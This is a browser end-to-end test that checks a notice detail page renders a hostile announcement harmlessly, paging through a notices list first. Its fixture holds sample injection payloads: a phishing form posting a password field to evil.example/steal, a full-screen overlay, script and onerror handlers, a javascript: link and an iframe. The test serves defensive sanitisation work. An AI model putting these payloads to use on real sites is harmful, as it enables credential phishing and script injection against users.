import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { quiet, screenshot, useJourney } from './harness';
import { reachBottom, route } from './contract-lists.kit';

const journey = useJourney();

/**
 * A notice written to harm the app that shows it: a layer over the whole screen, a form that
 * posts elsewhere, scripts, event attributes and javascript: links. Shown, it must be text only.
 */
const HOSTILE_NOTICE = {
  id: '700',
  title: '关于系统维护的重要提示',
  update_time: '2024-03-20 18:00:00',
  content: [
    '<p>系统将于本周六 22:00 维护。</p>',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#000;color:#fff" onclick="alert(1)">请重新登录</div>',
    '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="交易密码"><button>提交</button></form>',
    '<script>window.__noticeHacked = 1</script>',
    '<img src="x" onerror="window.__noticeHacked = 2">',
    '<p><a href="javascript:window.__noticeHacked=3">查看详情</a> <a href="#/pages/login/login">重新登录</a> <a href="https://example.com/notice">公告原文</a></p>',
    '<iframe src="https://evil.example/"></iframe>',
  ].join(''),
};
const shown = (page: Page, name: string) => page.locator(`.qv-page:visible [data-test="${name}"]`);

describe('notices', () => {
  it('pages the list from the home tab and shows a hostile notice harmlessly', async () => {
    const j = journey();
    const { page } = j;
    const dialogs: string[] = [];
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    // The newest notice is the hostile one, in place of the demo's maintenance notice.
    j.sim.state.fixedMarket.notices[0] = { ...HOSTILE_NOTICE };
    await page.goto(j.at('pages/index/home'));
    await shown(page, 'notice-more').click();
    await expect.poll(() => route(page)).toBe('subPackages/notice/index');
    await expect.poll(() => shown(page, 'notice-row').count()).toBe(20);
    await reachBottom(page);
    await expect.poll(() => shown(page, 'notice-row').count()).toBe(25);
    await expect.poll(() => shown(page, 'list-status').textContent()).toBe('没有更多了');
    const asked = j.sim.requests().filter((r) => r.path?.includes('announcement/list') && String((r.fields as Record<string, unknown>)?.limit) === '20');
    expect(asked.map((r) => String((r.fields as Record<string, unknown>).offset))).toEqual(['1', '2']);

    await shown(page, 'notice-row').first().click();
    await expect.poll(() => route(page)).toBe('subPackages/notice/detail?id=700');
    await expect.poll(() => shown(page, 'notice-title').textContent()).toBe('关于系统维护的重要提示');
    const body = shown(page, 'notice-content');
    await expect.poll(() => body.textContent()).toContain('系统将于本周六 22:00 维护。');
    expect(await body.locator('form, input, button, script, iframe').count()).toBe(0);
    expect(await body.locator('[onclick], [onerror]').count()).toBe(0);
    expect(await body.locator('*').evaluateAll((els) => els.filter((e) => ['fixed', 'absolute'].includes(getComputedStyle(e).position)).length)).toBe(0);
    // The javascript: link lost its address; the others open outside the app.
    const links = await body.locator('a').evaluateAll((as) => as.map((a) => [a.getAttribute('href'), a.getAttribute('target')]));
    expect(links.some(([href]) => href?.startsWith('javascript:'))).toBe(false);
    for (const [href, target] of links) if (href) expect(target).toBe('_blank');
    await body.getByText('查看详情').click();
    await body.getByText('请重新登录').click();
    await quiet(j);
    expect(route(page)).toBe('subPackages/notice/detail?id=700');
    expect(await page.evaluate(() => (window as { __noticeHacked?: number }).__noticeHacked)).toBeUndefined();
    expect(dialogs).toEqual([]);
    await screenshot(page, 'records/notice-hostile');
  });
});
